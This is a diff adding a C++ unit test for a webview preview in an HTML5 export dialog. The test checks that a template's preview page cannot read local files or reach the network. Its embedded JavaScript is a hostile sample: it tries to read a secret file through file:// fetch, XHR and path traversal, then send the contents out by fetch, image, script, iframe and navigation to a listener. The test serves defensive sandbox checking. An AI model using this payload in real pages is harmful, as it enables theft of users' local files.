@@ -31,6 +31,7 @@
 #include "export/html5/dialogs/kxajaxparamgridmanager.h"
 #include "export/html5/dialogs/kxtemplateparamgriddlg.h"
 #include "export/html5/kxexporttemplate.h"
+#include "tests/support/loopbackhttp.h"
 #include "tests/support/testsupport.h"
 #include "tests/support/wxguienv.h"
 #include "tests/support/wxtestenv.h"
@@ -413,6 +414,62 @@ TEST_F(TemplateParamGrid, ThePreviewIsExportedOnceAndTextsArriveUnchanged)
     wxString cached;
     ASSERT_TRUE(dlg->View()->RunScript("document.getElementById('cached') ? 'yes' : 'no'", &cached));
     EXPECT_EQ(cached, "yes");
+}
+
+TEST_F(TemplateParamGrid, AHostilePreviewPageReadsNoFileAndReachesNoNetwork)
+{
+    kxtest::LoopbackHttpServer sink("ok");
+    ASSERT_NE(sink.Port(), 0);
+    const fs::path secret = m_dir.Path() / "secret.txt";
+    std::ofstream(secret) << "the user's secret";
+    // The template's page as the preview shows it: it reads a local file every way it can
+    // and sends what it got to a listener every way it can.
+    const std::string page =
+        "<html><head><script>\n"
+        "window.kxResult = 'pending';\n"
+        "const secret = 'file://" + secret.string() + "', sink = '" + sink.Base() + "';\n"
+        "async function attempt() {\n"
+        "  let read = 'blocked';\n"
+        "  try { const r = await fetch(secret); read = await r.text(); } catch (e) {}\n"
+        "  try { const x = new XMLHttpRequest(); x.open('GET', secret, false); x.send();\n"
+        "        if (x.responseText) read = x.responseText; } catch (e) {}\n"
+        "  try { const x = new XMLHttpRequest(); x.open('GET', '../../../../../../../../' + secret.substring(8), false);\n"
+        "        x.send(); if (x.status == 200) read = x.responseText; } catch (e) {}\n"
+        "  const d = encodeURIComponent(read);\n"
+        "  const sent = [fetch(sink + '/fetch?d=' + d, {mode: 'no-cors'}).catch(() => {}),\n"
+        "    new Promise(done => { const i = new Image(); i.onload = i.onerror = done; i.src = sink + '/img?d=' + d; }),\n"
+        "    new Promise(done => { const s = document.createElement('script'); s.onload = s.onerror = done;\n"
+        "                          s.src = sink + '/script?d=' + d; document.head.appendChild(s); }),\n"
+        "    new Promise(done => { const f = document.createElement('iframe'); f.onload = f.onerror = done;\n"
+        "                          setTimeout(done, 3000); f.src = sink + '/frame?d=' + d; document.body.appendChild(f); })];\n"
+        "  await Promise.all(sent);\n"
+        "  window.kxResult = read;\n"
+        "}\n"
+        "window.addEventListener('load', attempt);\n"
+        "</script></head><body>hostile</body></html>\n";
+    const fs::path folder = PreviewFolder(kGridUuid);
+    fs::create_directories(folder);
+    std::ofstream(folder / "demo.html") << page;
+
+    auto dlg = Open(m_template, true);
+    ASSERT_TRUE(GridPumpUntil([&] { return dlg->IsPreviewLoaded(); })) << "the preview page never loaded";
+    wxString result;
+    ASSERT_TRUE(GridPumpUntil([&] { return dlg->View()->RunScript("window.kxResult", &result) && result != "pending"; }));
+    EXPECT_EQ(result, "blocked");
+    for (const std::string& request : sink.Requests())
+        ADD_FAILURE() << "reached the listener: " << request;
+
+    // Going there instead of loading from there is refused as well.
+    bool asked = false;
+    dlg->View()->Bind(wxEVT_WEBVIEW_NAVIGATING, [&](wxWebViewEvent& event) {
+        asked = asked || event.GetURL().StartsWith(sink.Base());
+        event.Skip();
+    });
+    ASSERT_TRUE(dlg->View()->RunScript("location.href = '" + sink.Base() + "/go?d=x'; 'sent'", &result));
+    ASSERT_TRUE(GridPumpUntil([&] { return asked && !dlg->View()->IsBusy(); }));
+    ASSERT_TRUE(dlg->View()->RunScript("document.body.textContent.trim()", &result));
+    EXPECT_EQ(result, "hostile");
+    EXPECT_TRUE(sink.Requests().empty());
 }
 
 TEST_F(TemplateParamGrid, AFailedPreviewLeavesNoFolderAndIsTriedAgain)
